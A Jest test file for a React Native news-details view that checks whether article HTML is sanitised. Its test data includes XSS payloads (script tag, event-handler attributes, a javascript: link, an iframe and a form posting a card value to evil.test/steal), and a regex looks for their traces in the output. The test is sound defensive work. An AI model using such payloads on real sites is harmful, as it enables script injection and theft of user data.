import { fireEvent, screen } from '@testing-library/react-native';
import { Image } from 'react-native';
import { NewsDetailsViews } from '../../../src/app/modules/news/views/news_details_views';
import { renderScreen } from '../../support/render_screen';
import { shellHarness } from '../initial/harness';
import { aNews } from './news_harness';

/**
 * Mixes content that must stay, such as "Click me" and "good link", with markup that must not be
 * drawn. Words like `pwned`, `secret` and `evil.test` are markers that the test later looks for in
 * the output.
 */
const hostile =
  '<p>Safe text</p>' +
  '<script>globalThis.pwned = true; alert("script")</script>' +
  '<p><img src="https://pics.test/a.png" width="80" height="50" onerror="alert(\'img\')"></p>' +
  '<p onclick="alert(\'p\')">Click me</p>' +
  '<p><a href="javascript:alert(\'link\')">bad link</a> and <a href="https://news.test/ok" onmouseover="alert(\'over\')">good link</a></p>' +
  '<iframe src="https://evil.test/frame"></iframe>' +
  '<form action="https://evil.test/steal"><input name="card" value="secret"><button>Send</button></form>';

/**
 * The shape of `screen.toJSON()`: strings are drawn texts, and `children` is null for an element
 * without any.
 */
type HostNode = { props: Record<string, unknown>; children: (HostNode | string)[] | null };

/** The drawn subtree (host elements, their props and texts) under `testID`. */
function drawnUnder(node: HostNode | HostNode[] | null, testID: string): HostNode | undefined {
  if (!node) return undefined;
  // Several roots come as an array. They are searched in order, and `find(Boolean)` skips those
  // without a match.
  if (Array.isArray(node)) return node.map((n) => drawnUnder(n, testID)).find(Boolean);
  // A node is tested before its children, so the outermost match is returned with its whole
  // subtree.
  if (node.props.testID === testID) return node;
  return (node.children ?? [])
    .map((c) => (typeof c === 'string' ? undefined : drawnUnder(c, testID)))
    .find(Boolean);
}

describe('NewsDetailsViews', () => {
  // the preset's image-size mock answers the old callback form; the renderer measures pictures with it
  beforeEach(() => {
    // the renderer's own profiler reads the real performance clock
    jest.useFakeTimers({ now: new Date('2026-03-09T18:30:00Z'), doNotFake: ['performance'] });
    // Reports 800 by 500 at once, so a picture gets its size without a network request.
    jest.spyOn(Image, 'getSize').mockImplementation((_uri, ok) => void ok?.(800, 500));
  });
  afterEach(() => {
    jest.useRealTimers();
    jest.restoreAllMocks();
  });

  it('shows the category in the bar, then the title, the age, the picture and the body', async () => {
    await shellHarness();
    renderScreen(
      <NewsDetailsViews
        news={aNews('a', 5, { description: '<h3>Heading</h3><ul><li>Point</li></ul>' })}
      />,
    );
    expect(screen.getByRole('header', { name: 'Valdoria Premier Division' })).toBeTruthy();
    expect(screen.getByText('Title a')).toBeTruthy();
    expect(screen.getByText('5 HOURS AGO')).toBeTruthy();
    expect(screen.getByTestId('cached-network-image')).toBeTruthy();
    expect(screen.getByText('Heading')).toBeTruthy();
    expect(screen.getByText('Point')).toBeTruthy();
  });

  it('draws a hostile body without its script, handlers, frame or form, and opens only the web link', async () => {
    const { fake } = await shellHarness();
    renderScreen(<NewsDetailsViews news={aNews('h', 1, { description: hostile })} />);
    expect(screen.getByText('Safe text')).toBeTruthy();
    expect(screen.getByText('Click me')).toBeTruthy();

    // what is drawn: the host elements with their texts and props
    const drawn = JSON.stringify(drawnUnder(screen.toJSON() as HostNode, 'news-html-body'));
    expect(drawn).toContain('Click me');
    expect(drawn).not.toMatch(
      /pwned|alert|secret|Send|javascript:|evil\.test|onerror|onclick|onmouseover/i,
    );

    // a link that is not a web address is drawn as plain text
    expect(screen.getByText('bad link').props.accessibilityRole).toBeUndefined();
    expect(screen.getByText('good link').props.accessibilityRole).toBe('link');
    fireEvent.press(screen.getByText('bad link'));
    fireEvent.press(screen.getByText('good link'));
    await Promise.resolve();
    expect(fake.links).toEqual(['https://news.test/ok']);
  });

  it('draws the markup of a body that has no text', async () => {
    await shellHarness();
    renderScreen(
      <NewsDetailsViews
        news={aNews('m', 1, {
          description:
            '<p><img src="https://pics.test/x.png" alt="A picture" width="80" height="50"></p>',
        })}
      />,
    );
    expect(screen.getByLabelText('A picture')).toBeTruthy();
  });
});
